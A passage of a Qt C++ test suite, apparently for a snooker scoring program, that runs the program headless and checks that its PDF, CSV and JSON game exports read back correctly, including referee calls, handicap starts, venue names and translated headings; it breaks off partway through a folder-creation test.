// The exports as a league's script sees them: the built program run on its
// own with no display, `--list-games`, and `--export GAME` to a PDF, CSV
// files and JSON, each read back as its readers read it: the PDF through
// pdftotext and pdftoppm, the CSV by Python's csv module, and the JSON by the
// program's own import, which must put the same game on record. A game under
// the referee's rules shows who broke off, misses, Play Again and frames won
// otherwise than on the scores in the PDF and the CSV. Nothing but the files
// named is written, and bad options or a failed export end the program with
// their exit codes. Names that look like markup or like a spreadsheet's
// formula come out as typed, a formula's behind an apostrophe in the CSV. A
// full disk leaves every file as it was, and a link in a file's place is
// replaced, never written through.

#include <QCryptographicHash>
#include <QDateTime>
#include <QDirIterator>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QtTest>

#include <cerrno>

#include <fcntl.h>
#include <unistd.h>

#include "CsvRecord.h"
#include "JsonRecord.h"
#include "RandomPlay.h"
#include "SeededSteps.h"
#include "Times.h"
#include "journal.h"
#include "record.h"

using history::Event;

namespace {

const QString dash = QStringLiteral("\u2013");
// The first player's name holds a comma and double quotes, so the CSV writer has to quote the
// field and double the inner quotes. Only then does Python's csv module read it back as one field
// equal to this exact string, as theCsvReadsBackAsTheRecord requires.
const std::string annName = "Carter, Ann \"Ace\"";
const std::string beaName = "Bea Lindqvist";
// The second game on record begins at midnight, 1 January 2026 (UTC).
constexpr std::int64_t newYear = 1'767'225'600'000;

// What a finished run left behind: its exit code, its whole standard output and its whole standard
// error. The code stays -1 when the process did not end normally.
struct Run
{
    int exitCode = -1;
    QByteArray out;
    QByteArray err;
};

// A program run to its end, with no display of any kind to reach.
Run run(const QString &program, const QStringList &arguments)
{
    // Starts from the test's own environment and drops the display variables, so the program has
    // no display to open and must work headless. Removing QT_QPA_PLATFORM also means no platform
    // plugin is forced on it from outside.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    for (const char *name : {"DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM"})
        environment.remove(QString::fromLatin1(name));
    QProcess process;
    process.setProcessEnvironment(environment);
    process.start(program, arguments);
    // Waits a minute at most. A program still running by then is killed and waited for, so no run
    // outlives its test. Its exit status is then not a normal exit, and the code below becomes -1.
    if (!process.waitForFinished(60'000)) {
        process.kill();
        process.waitForFinished();
    }
    // The exit code only counts after a normal exit. A crash or a kill becomes -1, which no test
    // expects, so such a run fails its comparison on the code.
    const int code = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    return {code, process.readAllStandardOutput(), process.readAllStandardError()};
}

// Every file under a folder, by its path there, with a digest of its bytes.
QMap<QString, QByteArray> filesUnder(const QString &folder)
{
    QMap<QString, QByteArray> files;
    // Hidden files are included, so a stray temporary or dot file left by the program appears as a
    // new key. Folders themselves are not keys, only the files found in them at any depth.
    QDirIterator each(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
    while (each.hasNext()) {
        QFile file(each.next());
        file.open(QIODevice::ReadOnly);
        // Each key is the path relative to the folder, such as csv/frames.csv, so two folders can
        // be compared key by key. QMap keeps the keys sorted, and the expected lists in the tests
        // are written in that order.
        files.insert(QDir(folder).relativeFilePath(file.fileName()),
                     QCryptographicHash::hash(file.readAll(), QCryptographicHash::Sha256));
    }
    return files;
}

// A finished game of several frames, played at random, with the steps
// taken back and put back that the operator made.
std::vector<Event> finishedGame()
{
    randomplay::Operator player(7);
    history::History game;
    std::vector<Event> events;
    // Plays until the state reaches gameover. The cap of 20,000 events stops a game that never
    // ends; initTestCase then fails on m_record.finished.
    while (game.state().phase != scoring::Phase::gameover && events.size() < 20'000) {
        Event event = player.next(game);
        // Each StartGame the operator makes is given the two fixed names and a first-to-3 match.
        // The game therefore spans at least three frames, and the name with a comma and quotes
        // reaches every export.
        if (auto *start = std::get_if<scoring::action::StartGame>(&event.step.action)) {
            start->setup.player1name = annName;
            start->setup.player2name = beaName;
            start->setup.firstto = 3;
        }
        // Only events the history accepts are kept. The list therefore holds exactly the game that
        // was played, and it replays the same way in recordOf and in the journal.
        if (game.play(event))
            events.push_back(event);
    }
    return events;
}

// A started game with one red potted a minute in and nothing more. Filed second, it is listed as
// game 2 with 0 frames each and unfinished.
std::vector<Event> unfinishedGame()
{
    using namespace scoring::action;
    scoring::GameSetup setup;
    setup.player1name = "Cy Dunn";
    setup.player2name = "Di Evans";
    return {{Event::Kind::action, {StartGame{setup}, newYear}}, {Event::Kind::action, {PotRed{}, newYear + 60'000}}};
}

// Replays the events into a fresh history and reads the record from the steps it holds as done.
// Each play's result is ignored here, because the events come from games already played through.
record::Game recordOf(const std::vector<Event> &events)
{
    history::History game;
    for (const Event &event : events)
        game.play(event);
    return record::read(game.done());
}

// Files the games in the order given into a journal at the folder, so the first becomes game 1,
// the next game 2, and so on, as --list-games and --export number them. It returns false at the
// first event the history refuses or the journal cannot write, leaving the games after it unfiled.
bool putOnRecord(const QString &folder, const std::vector<std::vector<Event>> &games)
{
    std::string error;
    const auto journal = journal::Journal::open(folder.toStdString(), error);
    if (!journal)
        return false;
    for (const std::vector<Event> &events : games) {
        // A game is begun in the journal before any of its events. Each event is played first and
        // then written, so the journal stores the state that follows that event.
        journal->beginGame();
        history::History game;
        for (const Event &event : events)
            if (!game.play(event) || !journal->write(event, game.state(), error))
                return false;
    }
    return true;
}

// A small disk of its own, mounted for a test and gone after it: the test
// runs as root, as in CI, or is skipped.
class SmallDisk
{
public:
    // Mounts a tmpfs of the size given, such as "1m", on a fresh temporary folder. Any failure to
    // mount, including not running as root, leaves m_mounted false, and the test skips.
    explicit SmallDisk(const QString &size)
    {
        QProcess mount;
        mount.start(QStringLiteral("mount"), {"-t", "tmpfs", "-o", "size=" + size, "tmpfs", m_place.path()});
        m_mounted =
            mount.waitForFinished(10'000) && mount.exitStatus() == QProcess::NormalExit && mount.exitCode() == 0;
    }
    // A lazy unmount (-l) detaches the disk even if a file there is still open. It runs in the
    // destructor body, before the temporary folder member is destroyed.
    ~SmallDisk()
    {
        if (m_mounted)
            QProcess::execute(QStringLiteral("umount"), {"-l", m_place.path()});
    }
    // Not copyable: a copy would unmount the same place a second time.
    SmallDisk(const SmallDisk &) = delete;
    SmallDisk &operator=(const SmallDisk &) = delete;

    bool mounted() const { return m_mounted; }
    QString filePath(const QString &name) const { return m_place.filePath(name); }

    // Fills the disk, then leaves that many bytes of it free again (to the
    // disk's blocks).
    bool fillLeaving(qint64 room) const
    {
        // The filler lives on the small disk itself. Cutting it back later returns exactly the
        // room asked for.
        const QByteArray filler = QFile::encodeName(m_place.filePath(QStringLiteral("filler")));
        const int file = ::open(filler.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        const QByteArray block(4096, 'x');
        qint64 size = 0;
        // Writes 4096-byte blocks until a write fails or writes nothing. Only positive results are
        // added to size, so the final -1 does not reduce the count.
        for (ssize_t wrote = 1; file >= 0 && wrote > 0; size += std::max<ssize_t>(wrote, 0))
            wrote = ::write(file, block.constData(), std::size_t(block.size()));
        // Succeeds only if the disk was really filled (errno ENOSPC) and the filler could then be
        // cut back by room bytes. For example, after 256 blocks written and a room of 3 blocks
        // (12,288 bytes), the filler is truncated to 253 blocks. A room bigger than what was
        // written cuts the filler to 0.
        const bool left = file >= 0 && errno == ENOSPC && ::ftruncate(file, std::max<qint64>(size - room, 0)) == 0;
        if (file >= 0)
            ::close(file);
        return left;
    }

private:
    // The mount point. Members are destroyed after the destructor body has run, so this folder is
    // removed only after it has been unmounted.
    QTemporaryDir m_place;
    bool m_mounted = false;
};

// Milliseconds since the epoch as an ISO 8601 time in UTC, ending in Z. This is the form the CSV's
// started and ended columns are expected to hold.
QString utc(std::int64_t time)
{
    return QDateTime::fromMSecsSinceEpoch(time, Qt::UTC).toString(Qt::ISODate);
}

// A PDF's text as pdftotext reads it.
QString pdfText(const QString &file)
{
    QProcess pdftotext;
    // The output name "-" sends the text to standard output. pdftotext ends each page with a form
    // feed, and the page count below relies on that.
    pdftotext.start(QStringLiteral("pdftotext"), {file, QStringLiteral("-")});
    pdftotext.waitForFinished(30'000);
    return QString::fromUtf8(pdftotext.readAllStandardOutput());
}

// The rows of a CSV file of the folder, as lists of fields, as Python's csv
// module reads them.
std::vector<QStringList> csvRows(const QString &folder, const char *name)
{
    // The script prints the rows as a JSON array of string arrays. With strict=True, a badly
    // quoted field makes the reader fail, giving a nonzero exit instead of rows guessed at.
    const char *script = "import csv, json, sys\n"
                         "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                         "    json.dump(list(csv.reader(f, strict=True)), sys.stdout)\n";
    QProcess python;
    python.start(QStringLiteral("python3"), {"-c", script, folder + u'/' + QLatin1String(name) + ".csv"});
    python.waitForFinished(30'000);
    // A file it cannot read gives no rows, and the reader's reason.
    if (python.exitCode() != 0)
        qWarning("%s.csv: %s", name, python.readAllStandardError().trimmed().constData());
    // After a failed read the output is empty and the parsed array has no rows. The test's
    // comparison then shows an empty list against the expected rows.
    std::vector<QStringList> rows;
    for (const QJsonValue &row : QJsonDocument::fromJson(python.readAllStandardOutput()).array())
        rows.push_back(row.toVariant().toStringList());
    return rows;
}

} // namespace

// Runs the built program as a separate process in every test. initTestCase files three games in a
// temporary data folder and makes one full export of game 1 into out/, which several tests only
// inspect. The other tests export again into folders of their own.
class TestExportCommand : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void listsTheGamesOnRecord();
    void writesTheNamedFilesAndNothingElse();
    void thePdfShowsTheNamesTheResultAndEachFrame();
    void theCsvReadsBackAsTheRecord();
    void theRefereesCallsInThePdfAndTheCsv();
    void theJsonPutsTheSameGameOnRecord();
    void theStartsInThePdfAndTheCsv();
    void aCollectedGamesPdfSaysWhereItWasPlayed();
    void thePdfInTheLanguageGiven_data();
    void thePdfInTheLanguageGiven();
    void makesTheFoldersItNeeds_data();
    void makesTheFoldersItNeeds();
    void refusedOptions_data();
    void refusedOptions();
    void failedExports_data();
    void failedExports();
    void namesComeOutAsTyped_data();
    void namesComeOutAsTyped();
    void aLinkInAFilesPlaceIsReplaced_data();
    void aLinkInAFilesPlaceIsReplaced();
    void aFullDiskLeavesTheFilesAsTheyWere_data();
    void aFullDiskLeavesTheFilesAsTheyWere();

private:
    // A path under out/ in the test's root, where the shared export writes. out(QString()) is out/
    // itself.
    QString out(const QString &name) const { return m_root.filePath(QStringLiteral("out/") + name); }
    // Puts --data-dir with the shared games folder in front of the arguments, so the run reads the
    // three games filed in initTestCase.
    QStringList withData(QStringList arguments) const { return QStringList{"--data-dir", m_games} + arguments; }

    // A string macro defined outside this file, naming the program to run.
    QString m_program = QStringLiteral(CUETALLY_PROGRAM);
    QTemporaryDir m_root;
    QString m_games;
    std::vector<Event> m_events;
    record::Game m_record;
    // Digests of the data folder taken right after filing. Tests compare against them to show that
    // exports, good or failed, change nothing there.
    QMap<QString, QByteArray> m_gamesBefore;
    // The one export of game 1 to PDF, CSV and JSON. It is made in initTestCase and checked by
    // several tests, and a test that reads it has to run after initTestCase.
    Run m_export;
};

void TestExportCommand::initTestCase()
{
    // Without the tools that read the exports back, the whole case is skipped rather than failed.
    for (const char *tool : {"pdftotext", "pdftoppm", "python3"})
        if (QStandardPaths::findExecutable(QString::fromLatin1(tool)).isEmpty())
            QSKIP(qPrintable(QStringLiteral("%1 is missing (scripts/setup.sh installs it)").arg(tool)));
    m_games = m_root.filePath(QStringLiteral("games"));
    m_events = finishedGame();
    m_record = recordOf(m_events);
    QVERIFY(m_record.finished);
    QVERIFY(m_record.frames.size() >= 3);
    // Game 1 is the random finished game, game 2 the unfinished one, and game 3 the refereed one.
    // The other tests depend on these numbers.
    QVERIFY(putOnRecord(m_games, {m_events, unfinishedGame(), seeded::refereed().events()}));
    m_gamesBefore = filesUnder(m_games);

    // Makes out/ before the export, so everything found in it afterwards is what the export wrote.
    QVERIFY(QDir().mkpath(out(QString())));
    m_export =
        run(m_program,
            withData({"--export", "1", "--pdf", out("game.pdf"), "--csv", out("csv"), "--json", out("game.json")}));
}

void TestExportCommand::listsTheGamesOnRecord()
{
    const Run listed = run(m_program, withData({"--list-games"}));
    QCOMPARE(listed.exitCode, 0);
    QCOMPARE(listed.err, QByteArray());
    // The first game's start, formatted to the minute in the test's local time zone, in the form
    // the listing uses.
    const QString started =
        QDateTime::fromMSecsSinceEpoch(m_record.started).toString(QStringLiteral("yyyy-MM-dd HH:mm"));
    // One line per game, with tab-separated fields: number, start, both names, frames won by each,
    // and whether the game is finished. The empty last item appears because the output ends in a
    // newline, so split leaves an empty string after it.
    const QStringList expected{QStringLiteral("1\t%1\t%2\t%3\t%4\t%5\tfinished")
                                   .arg(started, QString::fromStdString(annName), QString::fromStdString(beaName))
                                   .arg(m_record.framesWon[0])
                                   .arg(m_record.framesWon[1]),
                               QStringLiteral("2\t2026-01-01 00:00\tCy Dunn\tDi Evans\t0\t0\tunfinished"),
                               QStringLiteral("3\t2026-12-11 19:30\tAnn Carter\tBea Lindqvist\t2\t1\tfinished"),
                               QString()};
    QCOMPARE(QString::fromUtf8(listed.out).split(u'\n'), expected);

    // A folder with no games lists none, and is left without any.
    QTemporaryDir empty;
    // Listing a folder with no games must neither print a line nor create anything there, as the
    // entry list checked below shows.
    const Run none = run(m_program, {"--data-dir", empty.path(), "--list-games"});
    QCOMPARE(none.exitCode, 0);
    QCOMPARE(none.out, QByteArray());
    QCOMPARE(QDir(empty.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList());
}

void TestExportCommand::writesTheNamedFilesAndNothingElse()
{
    // The shared export must succeed silently: exit 0, and nothing on either stream.
    QCOMPARE(m_export.exitCode, 0);
    QCOMPARE(m_export.err, QByteArray());
    QCOMPARE(m_export.out, QByteArray());
    // Exactly the files named: the CSV folder holds frames.csv and breaks.csv, and nothing else
    // appears under out/.
    QCOMPARE(filesUnder(out(QString())).keys(),
             (QStringList{"csv/breaks.csv", "csv/frames.csv", "game.json", "game.pdf"}));
    // Every file in the data folder is byte for byte as it was before, so an export only reads the
    // record.
    QCOMPARE(filesUnder(m_games), m_gamesBefore);
}

void TestExportCommand::thePdfShowsTheNamesTheResultAndEachFrame()
{
    const QString text = pdfText(out("game.pdf"));
    const QString ann = QString::fromStdString(annName);
    const QString bea = QString::fromStdString(beaName);
    QVERIFY2(text.contains(ann + QStringLiteral(" v ") + bea), qPrintable(text));
    // The record's winner is 1 or 2. As an index, 0 or 1 picks the winner's name and frame count
    // first, then the loser's. A 3–1 win by player 2 thus reads "<player 2> won 3–1".
    const int winner = m_record.winner - 1;
    QVERIFY2(text.contains(QStringLiteral("%1 won %2%3%4")
                               .arg(winner == 0 ? ann : bea)
                               .arg(m_record.framesWon[std::size_t(winner)])
                               .arg(dash)
                               .arg(m_record.framesWon[std::size_t(1 - winner)])),
             qPrintable(text));
    for (const record::Frame &frame : m_record.frames) {
        // Each frame's heading gives its number, then both players' scores in order 1 and 2,
        // whoever won.
        const QString heading = QStringLiteral("Frame %1: %2 %3%4%5 %6")
                                    .arg(frame.number)
                                    .arg(ann)
                                    .arg(frame.players[0].score)
                                    .arg(dash)
                                    .arg(frame.players[1].score)
                                    .arg(bea);
        QVERIFY2(text.contains(heading), qPrintable(heading));
        // Its times as a span of the day and a length, never two clock times.
        const QString times =
            report::span(frame.started, frame.ended) + QStringLiteral(", ") + report::duration(frame.length());
        // A frame with no end time (ended 0) is not checked for times. The expected text is built
        // by the program's own report::span and report::duration, so the test follows their
        // format.
        QVERIFY2(frame.ended == 0 || text.contains(times), qPrintable(times));
    }
    // Each page ends in a form feed, so the count of form feeds is the page count. The footer of
    // the last page must then read, for three pages, "Page 3 of 3".
    const qsizetype pages = text.count(u'\f');
    QVERIFY(pages >= 1);
    QVERIFY(text.contains(QStringLiteral("Page %1 of %1").arg(pages)));

    // The first page as a picture: A4, upright, with the record on it; kept
    // for the README.
    const QString picture = QStringLiteral(SCREENSHOTS) + QStringLiteral("/record-page-1");
    // SCREENSHOTS is a string macro naming the folder where the picture is kept.
    QVERIFY(QDir().mkpath(QStringLiteral(SCREENSHOTS)));
    QProcess pdftoppm;
    // -r 90 renders at 90 dpi, -f 1 -l 1 renders page 1 alone, and -singlefile names the output
    // record-page-1.png with no page number added.
    pdftoppm.start(QStringLiteral("pdftoppm"),
                   {"-png", "-r", "90", "-f", "1", "-l", "1", "-singlefile", out("game.pdf"), picture});
    QVERIFY(pdftoppm.waitForFinished(30'000));
    QCOMPARE(pdftoppm.exitCode(), 0);
    const QImage page(picture + QStringLiteral(".png"));
    QVERIFY(!page.isNull());
    // An upright A4 page is 210 by 297 mm, so its width over height is about 0.707. The 0.01
    // margin allows for rounding to whole pixels.
    QVERIFY(qAbs(double(page.width()) / page.height() - 210.0 / 297.0) < 0.01);
    int dark = 0;
    for (int y = 0; y < page.height(); ++y)
        for (int x = 0; x < page.width(); ++x)
            dark += qGray(page.pixel(x, y)) < 128;
    // Over 1% of the pixels must be darker than mid-grey. At 90 dpi an A4 page is about 744 by
    // 1053 pixels, so that means more than about 7,800 dark pixels.
    QVERIFY2(dark > page.width() * page.height() / 100, "the page is nearly blank");
}

void TestExportCommand::theCsvReadsBackAsTheRecord()
{
    const QString ann = QString::fromStdString(annName);
    const QString bea = QString::fromStdString(beaName);
    const auto text = [](qint64 value) { return QString::number(value); };
    // Takes the record's player number, 1 or 2, and gives that player's name.
    const auto nameOf = [&](int player) { return player == 1 ? ann : bea; };
    // The header row the CSV must begin with, in this exact column order. The index-based checks
    // in later tests rely on these positions.
    std::vector<QStringList> frames{{"frame",
                                     "started",
                                     "ended",
                                     "length_s",
                                     "player1",
                                     "player1_score",
                                     "player2",
                                     "player2_score",
                                     "winner",
                                     "winner_name",
                                     "player1_highest_break",
                                     "player2_highest_break",
                                     "player1_fouls",
                                     "player2_fouls",
                                     "player1_foul_points",
                                     "player2_foul_points",
                                     "broke_off",
                                     "awarded",
                                     "respotted_black",
                                     "player1_misses",
                                     "player2_misses",
                                     "player1_played_again",
                                     "player2_played_again",
                                     "player1_start",
                                     "player2_start"}};
    // Booleans are written as the words true and false.
    const auto flag = [](bool value) { return value ? QStringLiteral("true") : QStringLiteral("false"); };
    for (const record::Frame &frame : m_record.frames) {
        const auto &[one, two] = frame.players;
        // length() is in milliseconds and the column holds whole seconds, divided as integers, so
        // 659,999 ms gives 659. The winner's name column comes from the winner's number.
        frames.push_back({text(frame.number),
                          utc(frame.started),
                          utc(frame.ended),
                          text(frame.length() / 1000),
                          ann,
                          text(one.score),
                          bea,
                          text(two.score),
                          text(frame.winner),
                          nameOf(frame.winner),
                          text(one.highestBreak),
                          text(two.highestBreak),
                          text(one.fouls),
                          text(two.fouls),
                          text(one.foulPoints),
                          text(two.foulPoints),
                          text(frame.brokeoff),
                          flag(frame.awarded),
                          flag(frame.respotted),
                          text(one.misses),
                          text(two.misses),
                          text(one.playedAgain),
                          text(two.playedAgain),
                          text(frame.startScores[0]),
                          text(frame.startScores[1])});
    }
    // The whole file must match: the header and every frame in order, each field compared as a
    // string.
    QCOMPARE(csvRows(out("csv"), "frames"), frames);

    std::vector<QStringList> breaks{{"frame", "player", "name", "points", "started", "ended"}};
    for (const record::Break &made : m_record.breaks())
        breaks.push_back({text(made.frame), text(made.player), nameOf(made.player), text(made.points),
                          utc(made.started), utc(made.ended)});
    // The header plus at least five breaks, so the comparison covers more than a handful of rows.
    QVERIFY(breaks.size() > 5);
    QCOMPARE(csvRows(out("csv"), "breaks"), breaks);
}

void TestExportCommand::theRefereesCallsInThePdfAndTheCsv()
{
    QTemporaryDir folder;
    // Game 3 is the refereed game, exported to a folder of this test's own.
    const Run exported = run(
        m_program, withData({"--export", "3", "--pdf", folder.filePath("game.pdf"), "--csv", folder.filePath("csv")}));
    QCOMPARE(exported.exitCode, 0);

    // Each frame of the CSV as the record has it: frame 1 won by Bea on the
    // re-spotted black, its 7 in her 19; frame 2 awarded to Ann after three
    // misses of Bea's, two of them played again; frame 3 with a miss of Ann's.
    const std::vector<QStringList> frames = csvRows(folder.filePath("csv"), "frames");
    // The header and three frames.
    QCOMPARE(frames.size(), std::size_t(4));
    // Columns 16 to 22 hold the calls. Checking their headers pins which column each value below
    // comes from.
    QCOMPARE(frames[0].mid(16, 7), (QStringList{"broke_off", "awarded", "respotted_black", "player1_misses",
                                                "player2_misses", "player1_played_again", "player2_played_again"}));
    // Picks ten values from a row: player 1's score (column 5), player 2's score and the winner
    // (columns 7 and 8), then the seven call columns.
    const auto scoresAndCalls = [&frames](std::size_t row) {
        return frames[row].mid(5, 1) + frames[row].mid(7, 2) + frames[row].mid(16, 7);
    };
    // Frame 1 reads 12 to 19, won by player 2 and broken off by player 1. It was not awarded and
    // went to the re-spotted black, with one miss and one Play Again for player 2.
    QCOMPARE(scoresAndCalls(1), (QStringList{"12", "19", "2", "1", "false", "true", "0", "1", "0", "1"}));
    // Frame 2 reads 12 to 0, won by player 1, broken off by player 2 and awarded. Player 2 had
    // three misses and played again twice.
    QCOMPARE(scoresAndCalls(2), (QStringList{"12", "0", "1", "2", "true", "false", "0", "3", "0", "2"}));
    QCOMPARE(scoresAndCalls(3), (QStringList{"24", "11", "1", "1", "false", "false", "1", "0", "0", "0"}));

    // The PDF: the totals, the frames' marks and their legend, and each
    // frame's calls. pdftotext puts each cell of a table on a line of its
    // own, and the spaces in a cell as the glyphs fall: the tables are read
    // without blank lines and spaces.
    const QString text = pdfText(folder.filePath("game.pdf"));
    // Drops every space and turns each run of line breaks into one, so each table cell reads as
    // one line whatever spacing pdftotext gives. For example, "Misses" followed by the two totals
    // becomes "Misses\n1\n4\n".
    const QString cells = QString(text).remove(u' ').replace(QRegularExpression(QStringLiteral("\n+")), "\n");
    // Each piece is a run of adjacent cells from a table, in order: the totals of fouls, misses
    // and Play Again, then one row per frame.
    for (const char *rows :
         {"Fouls\n1(4pointsgiven)\n4(16pointsgiven)\nMisses\n1\n4\nPlayAgain\n0\n3\n",
          "1\n19:30\n11min\n•12\n19†\nBeaLindqvist\n8/12\n", "2\n19:41\n6min\n12*\n•0\nAnnCarter\n0/0\n",
          "3\n19:48\n12min\n•24\n11\nAnnCarter\n16/7\n"})
        QVERIFY2(cells.contains(QString::fromUtf8(rows)), rows);
    // These lines are matched with their spaces, so the legend and each frame's summary must come
    // out in exactly this wording.
    for (const char *line : {
             "• broke off · * conceded or awarded · † on the re-spotted black",
             "Won by Bea Lindqvist, on the re-spotted black · broken off by Ann Carter · Fri 11 Dec 2026 19:30–19:41",
             "Misses: Bea Lindqvist 1 · Play Again: Bea Lindqvist 1",
             "Won by Ann Carter, conceded or awarded · broken off by Bea Lindqvist · Fri 11 Dec 2026 19:41–19:47",
             "Misses: Bea Lindqvist 3 · Play Again: Bea Lindqvist 2",
             "Won by Ann Carter · broken off by Ann Carter · Fri 11 Dec 2026 19:48–20:00",
             "Misses: Ann Carter 1\n",
         })
        QVERIFY2(text.contains(QString::fromUtf8(line)), line);
}

void TestExportCommand::theJsonPutsTheSameGameOnRecord()
{
    QString error;
    const std::optional<std::vector<Event>> read = report::readJson(out("game.json"), error);
    QVERIFY2(read, qPrintable(error));
    // The JSON read back must hold the same events in the same order, steps taken back and put
    // back included.
    QVERIFY(*read == m_events);

    // Put on record elsewhere, it is the same game, and its record the same.
    QTemporaryDir elsewhere;
    std::string why;
    const auto journal = journal::Journal::open(elsewhere.path().toStdString(), why);
    QVERIFY2(journal, why.c_str());
    // Files the events read back as a new game in an empty journal. addGame gives the game's
    // number, which readGame then uses.
    const std::optional<std::int64_t> added = journal->addGame(*read, why);
    QVERIFY2(added, why.c_str());
    std::vector<Event> onRecord;
    QVERIFY2(journal->readGame(*added, onRecord, why), why.c_str());
    QVERIFY(onRecord == m_events);
    // Read back from the journal, the events and the record built from them equal the originals.
    QVERIFY(recordOf(onRecord) == m_record);
}

void TestExportCommand::theStartsInThePdfAndTheCsv()
{
    QTemporaryDir folder;
    const QString games = folder.filePath("games");
    // A single handicapped game, so it is game 1 in this folder of its own.
    QVERIFY(putOnRecord(games, {seeded::handicapped().events()}));
    const Run exported = run(m_program, {"--data-dir", games, "--export", "1", "--pdf", folder.filePath("game.pdf"),
                                         "--csv", folder.filePath("csv")});
    QCOMPARE(exported.exitCode, 0);

    // Every frame began at 0-21: the first as it was set up, the others
    // from the starts.
    const std::vector<QStringList> frames = csvRows(folder.filePath("csv"), "frames");
    QCOMPARE(frames.size(), std::size_t(4));
    // Columns 23 and 24, the last two, hold the starting scores.
    QCOMPARE(frames[0].mid(23), (QStringList{"player1_start", "player2_start"}));
    // Picks six values from a row: player 1's score, player 2's score, the winner, who broke off,
    // and the two starting scores.
    const auto scoresAndStarts = [&frames](std::size_t row) {
        return frames[row].mid(5, 1) + frames[row].mid(7, 2) + frames[row].mid(16, 1) + frames[row].mid(23);
    };
    // Frame 1 reads 32 to 29, won by player 2, who also broke off, from a start of 0 and 21.
    QCOMPARE(scoresAndStarts(1), (QStringList{"32", "29", "1", "2", "0", "21"}));
    QCOMPARE(scoresAndStarts(2), (QStringList{"8", "28", "2", "1", "0", "21"}));
    QCOMPARE(scoresAndStarts(3), (QStringList{"32", "21", "1", "2", "0", "21"}));

    // The PDF's totals, the starts first; the points are the frames'
    // scores added up.
    const QString cells =
        pdfText(folder.filePath("game.pdf")).remove(u' ').replace(QRegularExpression(QStringLiteral("\n+")), "\n");
    // Points are 32 + 8 + 32 = 72 and 29 + 28 + 21 = 78: each player's frame scores added up.
    // Player 2's start of 21 counts only inside those scores, never a second time.
    QVERIFY2(cells.contains(QStringLiteral("Start\n0\n21\nFrameswon\n2\n1\nPoints\n72\n78\n")), qPrintable(cells));
}

void TestExportCommand::aCollectedGamesPdfSaysWhereItWasPlayed()
{
    // A game played here, and one a venue's table filed.
    QTemporaryDir folder;
    const QString games = folder.filePath("games");
    QVERIFY(putOnRecord(games, {seeded::handicapped().events()}));
    {
        std::string error;
        const auto journal = journal::Journal::open(games.toStdString(), error);
        QVERIFY2(journal, error.c_str());
        // Files the refereed game as collected from a venue's table. The test needs it added as a
        // new game, number 2, after the handicapped game.
        const journal::CollectedGame collected =
            journal->collect(seeded::refereed().events(), {"0123456789abcdef0123456789abcdef", "Hall", "3"}, error);
        QVERIFY2(collected.how == journal::Collected::added && collected.game == 2, error.c_str());
    }
    // Exports one game's PDF in the language given. It returns the PDF's text on one line with
    // runs of whitespace collapsed, or the error output if the export failed, so a failure shows
    // in the test's message.
    const auto header = [&](const char *game, const char *language) {
        const QString pdf = folder.filePath(QStringLiteral("game%1%2.pdf").arg(game, language));
        const Run exported =
            run(m_program, {"--data-dir", games, "--export", game, "--pdf", pdf, "--language", language});
        return exported.exitCode == 0 ? pdfText(pdf).simplified() : QString::fromUtf8(exported.err);
    };
    const QString collected = header("2", "en");
    QVERIFY2(collected.contains(QStringLiteral(" · Hall, table 3")), qPrintable(collected));
    QVERIFY2(header("2", "de").contains(QStringLiteral(" · Hall, Tisch 3")), qPrintable(header("2", "de")));
    // Game 1 was played here and has no venue, so its header names no table.
    QVERIFY2(!header("1", "en").contains(QStringLiteral("table")), qPrintable(header("1", "en")));
}

void TestExportCommand::thePdfInTheLanguageGiven_data()
{
    QTest::addColumn<QStringList>("language");
    QTest::addColumn<QString>("heading");
    // With no --language at all, the PDF is in English.
    QTest::newRow("English with none given") << QStringList{} << "Game record";
    QTest::newRow("German") << QStringList{"--language", "de"} << "Spielbericht";
    // --language=value, joined with an equals sign, is accepted as well as the separate form.
    QTest::newRow("Chinese") << QStringList{"--language=zh_CN"} << QStringLiteral("\u6bd4\u8d5b\u8bb0\u5f55");
}

// A script's PDF is in English unless it asks for a language, whatever
// the windows speak; the CSV stays as machines read it.
void TestExportCommand::thePdfInTheLanguageGiven()
{
    QFETCH(QStringList, language);
    QFETCH(QString, heading);
    QTemporaryDir folder;
    const Run exported =
        run(m_program,
            withData(QStringList{"--export", "1", "--pdf", folder.filePath("game.pdf"), "--csv", folder.filePath("csv")}
                     + language));
    QCOMPARE(exported.exitCode, 0);
    QCOMPARE(exported.err, QByteArray());
    const QString text = pdfText(folder.filePath("game.pdf"));
    // The PDF's text starts with its title in the language asked for.
    QVERIFY2(text.startsWith(heading), qPrintable(text));
    // The CSV is the same whatever the language: it is compared with the shared export's
    // frames.csv.
    QCOMPARE(csvRows(folder.filePath("csv"), "frames"), csvRows(out("csv"), "frames"));
}

void TestExportCommand::makesTheFoldersItNeeds_data()
{
    // Each file written, and the one of the first export it must equal
    // (a PDF holds the time it was made: it is only checked whole).
    QTest::addColumn<QStringList>("arguments");
    // Paths relative to the test's folder, in the sorted order filesUnder gives.
    QTest::addColumn<QStringList>("written");
    QTest::addColumn<QStringList>("sameAs");
    // An empty sameAs marks the PDF. The PDF holds the time it was made, so it is checked only for
    // its opening and closing markers.
    QTest::newRow("--pdf") << QStringList{"--pdf", "new/deeper/game.pdf"} << QStringList{"new/deeper/game.pdf"}
                           << QStringList{QString()};
    QTest::newRow("--json") << QStringList{"--json", "new/deeper/game.json"} << QStringList{"new/deeper/game.json"}
                            << QStringList{"game.json"};
    // The trailing slash still names a folder, into which both CSV files go.
    QTest::newRow("--csv") << QStringList{"--csv", "new/deeper/"}
                           << QStringList{"new/deeper/breaks.csv", "new/deeper/frames.csv"}
                           << QStringList{"csv/breaks.csv", "csv/frames.csv"};
}

void TestExportCommand::makesTheFoldersItNeeds()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, written);
    QFETCH(QStringList, sameAs);
    QTemporaryDir folder;
    // The path is the last argument; it is moved under this test's folder, which has no new/ or
    // deeper/ yet. new/deeper/game.pdf becomes <folder>/new/deeper/game.pdf, so the program has to
    // make both folders.
    arguments.last().prepend(folder.path() + u'/');
